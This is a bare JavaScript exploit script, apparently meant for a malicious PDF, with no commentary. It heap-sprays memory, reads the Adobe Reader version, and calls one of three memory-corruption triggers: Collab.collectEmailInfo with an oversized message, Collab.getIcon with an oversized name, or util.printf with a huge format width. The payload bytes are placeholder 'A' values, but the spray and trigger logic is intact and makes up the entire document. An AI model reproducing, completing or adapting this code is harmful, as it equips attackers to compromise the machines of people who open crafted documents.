function fill(sz) {
  var a = unescape("%u4141%u4141");
  while (a.length < sz) a += a;
  return a.substring(0, sz);
}
function spray(payload) {
  var nop = unescape("%u4141%u4141");
  while (nop.length <= 0x8000) nop += nop;
  nop = nop.substring(0, 0x8000 - payload.length);
  var mem = [];
  for (var i = 0; i < 0x1f00; i++) mem[i] = nop + payload;
  return mem;
}
function tryCollect() {
  var body = unescape("%u4141%u4141");
  var keep = spray(unescape("%u4141%u4141%u4141%u4141"));
  while (body.length < 0x4000) body += body;
  this.collabStore = Collab.collectEmailInfo({subj: "", msg: body});
}
function tryIcon() {
  var keep = spray(unescape("%u4141%u4141%u4141%u4141"));
  var big = fill(0x2800);
  if (app.doc.Collab.getIcon) {
    app.doc.Collab.getIcon(big + "_N.bundle");
  } else {
    Collab.getIcon(big + "_N.bundle");
  }
}
function tryPrintf() {
  var keep = spray(unescape("%u4141%u4141%u4141%u4141"));
  util.printf("%45000f", 1.2e+300);
}
var v = app.viewerVersion.toString().replace(/\D/g, "");
var major = parseInt(v.substring(0, 1), 10);
var minor = parseInt(v.substring(1, 2), 10);
if (major == 8 && minor < 2) {
  tryCollect();
} else if (major == 8) {
  tryPrintf();
} else if (major == 9 && minor < 1) {
  tryIcon();
}
